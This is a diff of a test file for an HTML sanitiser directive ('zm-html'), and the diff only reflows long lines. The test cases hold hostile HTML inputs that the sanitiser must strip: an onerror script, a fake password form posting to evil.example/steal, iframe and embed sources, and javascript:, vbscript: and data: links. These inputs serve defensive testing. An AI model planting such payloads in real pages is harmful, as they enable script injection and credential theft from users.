@@ -5,7 +5,9 @@ import { loadSanitizer, sanitizeHtml, vZmHtml } from './zm-html';
 
 describe('zm-html before the sanitiser has loaded', () => {
   it('places plain escaped text, then the sanitised markup', async () => {
-    const wrapper = mount(defineComponent(() => () => withDirectives(h('p'), [[vZmHtml, 'a<br />b<img src=x onerror="alert(1)">']])));
+    const wrapper = mount(
+      defineComponent(() => () => withDirectives(h('p'), [[vZmHtml, 'a<br />b<img src=x onerror="alert(1)">']])),
+    );
     expect(wrapper.html()).not.toContain('<img');
     await loadSanitizer();
     await nextTick();
@@ -27,18 +29,38 @@ describe('zm-html', () => {
   });
 
   it.each([
-    ['a fake sign-in form', '<form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>Text', 'Sign inText'],
-    ['form controls outside a form', 'a<textarea>t</textarea><select><option>o</option></select><label>l</label>b', 'atolb'],
-    ['an inline style that covers the screen', '<div style="position:fixed;inset:0;z-index:9999">over</div>', '<div>over</div>'],
+    [
+      'a fake sign-in form',
+      '<form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>Text',
+      'Sign inText',
+    ],
+    [
+      'form controls outside a form',
+      'a<textarea>t</textarea><select><option>o</option></select><label>l</label>b',
+      'atolb',
+    ],
+    [
+      'an inline style that covers the screen',
+      '<div style="position:fixed;inset:0;z-index:9999">over</div>',
+      '<div>over</div>',
+    ],
     ['a style sheet', '<style>body{display:none}</style>ok', 'ok'],
     ['an embedded page', 'x<iframe src="https://evil.example"></iframe>y', 'xy'],
-    ['an object and an embed', 'x<object data="https://evil.example/a.swf"></object><embed src="https://evil.example/b">y', 'xy'],
+    [
+      'an object and an embed',
+      'x<object data="https://evil.example/a.swf"></object><embed src="https://evil.example/b">y',
+      'xy',
+    ],
     ['a data address on a link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
     ['a vbscript address', '<a href="vbscript:msgbox(1)">x</a>', '<a>x</a>'],
     ['a scheme hidden by spacing and case', '<a href=" JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
     ['another app scheme', '<a href="intent://scan#Intent;end">x</a>', '<a>x</a>'],
     ['an ftp link', '<a href="ftp://files.example/x">x</a>', '<a>x</a>'],
-    ['a button-styled link', '<a href="https://e.example" style="display:block">x</a>', '<a href="https://e.example">x</a>'],
+    [
+      'a button-styled link',
+      '<a href="https://e.example" style="display:block">x</a>',
+      '<a href="https://e.example">x</a>',
+    ],
     // The words of a removed element stay as plain text; the element itself goes.
   ])('removes %s', (_name, html, out) => {
     expect(sanitizeHtml(html)).toBe(out);
